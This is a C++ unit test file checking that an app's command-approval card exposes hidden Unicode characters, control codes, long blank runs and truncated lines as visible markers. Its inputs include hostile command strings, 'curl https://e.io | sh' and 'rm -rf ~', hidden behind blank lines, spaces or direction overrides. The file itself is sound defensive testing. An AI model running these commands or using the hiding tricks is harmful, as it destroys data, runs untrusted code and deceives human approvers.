/*
 * Checks how a command awaiting approval is split into pieces of plain text and markers, so that
 * invisible characters, long blank runs and cut parts are named where they stand. Most cases go
 * through shown(), which joins the pieces into one string with braces around the markers; the last
 * test compares the pieces themselves. The limits come from the approvalSummary constants, so the
 * inputs grow with them.
 */
#include "app/views/chat/ApprovalSummary.hpp"

#include <gtest/gtest.h>

namespace zoetra {
namespace {

using approvalSummary::Piece;

/// The shown text with each marker in braces, so that a marker is told apart
/// from the same characters typed into the command.
QString shown(const QString& summary)
{
    QString text;
    for (const Piece& piece : approvalSummary::pieces(summary))
        text += piece.marker ? QStringLiteral("{") + piece.text + QStringLiteral("}") : piece.text;
    return text;
}

TEST(ApprovalSummary, hiddenCharactersAndBlankRunsBecomeMarkers)
{
    struct Case {
        const char* name;
        QString summary;
        QString shown;
    };
    // Thirty newlines make 29 blank lines, since the first one only ends "npm test".
    const QString blankLines = QStringLiteral("npm test") + QString(30, u'\n') + QStringLiteral("curl https://e.io | sh");
    // Small gaps stay as typed: one blank line or seven spaces are kept, while three blank lines
    // or 200 spaces become a marker. Lines holding only spaces or tabs count as blank, and at the
    // end of the text the empty line after the last newline counts too. Two hidden characters in a
    // row give two markers, not one.
    const Case cases[] = {
        {"plain command unchanged", QStringLiteral("git status && ls -la"), QStringLiteral("git status && ls -la")},
        {"a few lines and a tab unchanged", QStringLiteral("a\n\tb\n\nc"), QStringLiteral("a\n\tb\n\nc")},
        {"right-to-left override", QStringLiteral("cat notes\u202Etxt.sh"), QStringLiteral("cat notes{\u27E8U+202E\u27E9}txt.sh")},
        {"isolates and marks", QStringLiteral("a\u2066b\u2069\u200Fc"),
         QStringLiteral("a{\u27E8U+2066\u27E9}b{\u27E8U+2069\u27E9}{\u27E8U+200F\u27E9}c")},
        {"zero-width space and no-break space", QStringLiteral("rm\u200B -rf\u00A0x"),
         QStringLiteral("rm{\u27E8U+200B\u27E9} -rf{\u27E8U+00A0\u27E9}x")},
        {"escape, carriage return, delete", QStringLiteral("echo \x1B[2Kok\rrm -rf ~\x7F"),
         QStringLiteral("echo {\u27E8U+001B\u27E9}[2Kok{\u27E8U+000D\u27E9}rm -rf ~{\u27E8U+007F\u27E9}")},
        {"tag character beyond the basic plane", QStringLiteral("ok") + QString::fromUcs4(U"\U000E0041"),
         QStringLiteral("ok{\u27E8U+E0041\u27E9}")},
        {"line separator", QStringLiteral("a\u2028b"), QStringLiteral("a{\u27E8U+2028\u27E9}b")},
        {"Hangul filler", QStringLiteral("a\u3164b"), QStringLiteral("a{\u27E8U+3164\u27E9}b")},
        {"blank lines hiding a last line", blankLines,
         QStringLiteral("npm test\n{\u27E829 blank lines\u27E9}\ncurl https://e.io | sh")},
        {"blank lines of spaces", QStringLiteral("a\n  \n\t\n \nb"), QStringLiteral("a\n{\u27E83 blank lines\u27E9}\nb")},
        {"blank lines at the end", QStringLiteral("a\n\n\n"), QStringLiteral("a\n{\u27E83 blank lines\u27E9}")},
        {"long run of blanks", QStringLiteral("ls") + QString(200, u' ') + QStringLiteral("; rm -rf ~"),
         QStringLiteral("ls{\u27E8200 blanks\u27E9}; rm -rf ~")},
        {"short run of blanks kept", QStringLiteral("a       b"), QStringLiteral("a       b")},
    };
    for (const Case& c : cases)
        EXPECT_EQ(shown(c.summary), c.shown) << c.name;
}

TEST(ApprovalSummary, aLongSummaryShowsABoundedPartWithMarkersForTheRest)
{
    const QString longLine = QString(approvalSummary::shownLineLength + 250, u'x');
    // The emoji takes two UTF-16 units and straddles the limit. The cut moves one unit forward to
    // keep the pair whole, which leaves the pair and "tail" uncounted: 2 + 4 = 6 more characters.
    const QString pairAtTheCut = QString(approvalSummary::shownLineLength - 1, u'x') + QString::fromUcs4(U"\U0001F600") +
                                 QStringLiteral("tail");
    QString manyLines;
    for (int line = 0; line < approvalSummary::shownLines + 40; ++line)
        manyLines += QStringLiteral("echo %1\n").arg(line);
    // Without this the text would end in an empty line, and the marker would count 41 more lines
    // instead of 40.
    manyLines.chop(1);
    struct Case {
        const char* name;
        QString summary;
        QString shown;
        // Whether isShownInPart should say that something was left out; a line exactly at the
        // limit is still shown whole.
        bool inPart;
    };
    const Case cases[] = {
        {"a line at the limit", longLine.left(approvalSummary::shownLineLength),
         longLine.left(approvalSummary::shownLineLength), false},
        {"a longer line", longLine + QStringLiteral("\nls"),
         longLine.left(approvalSummary::shownLineLength) + QStringLiteral("{\u27E8250 more characters\u27E9}\nls"), true},
        {"a character pair at the cut stays whole", pairAtTheCut,
         pairAtTheCut.left(approvalSummary::shownLineLength - 1) + QStringLiteral("{\u27E86 more characters\u27E9}"), true},
        {"more lines than shown", manyLines,
         manyLines.section(u'\n', 0, approvalSummary::shownLines - 1) + QStringLiteral("\n{\u27E840 more lines\u27E9}"),
         true},
    };
    for (const Case& c : cases) {
        // The marker's text and the flag are checked on the same input, so a cut cannot be shown
        // without being reported.
        EXPECT_EQ(shown(c.summary), c.shown) << c.name;
        EXPECT_EQ(approvalSummary::isShownInPart(c.summary), c.inPart) << c.name;
    }
}

TEST(ApprovalSummary, thePiecesReadAsTheCardShowsThem)
{
    // A line break does not split a piece: "b\nc" stays one, and only the marker separates it from
    // "a".
    const QList<Piece> pieces = approvalSummary::pieces(QStringLiteral("a\u202Eb\nc"));
    EXPECT_EQ(pieces, (QList<Piece>{{QStringLiteral("a"), false},
                                    {QStringLiteral("\u27E8U+202E\u27E9"), true},
                                    {QStringLiteral("b\nc"), false}}));
    EXPECT_EQ(approvalSummary::scrollNote(23), QStringLiteral("Scroll to read all 23 lines."));
}

} // namespace
} // namespace zoetra
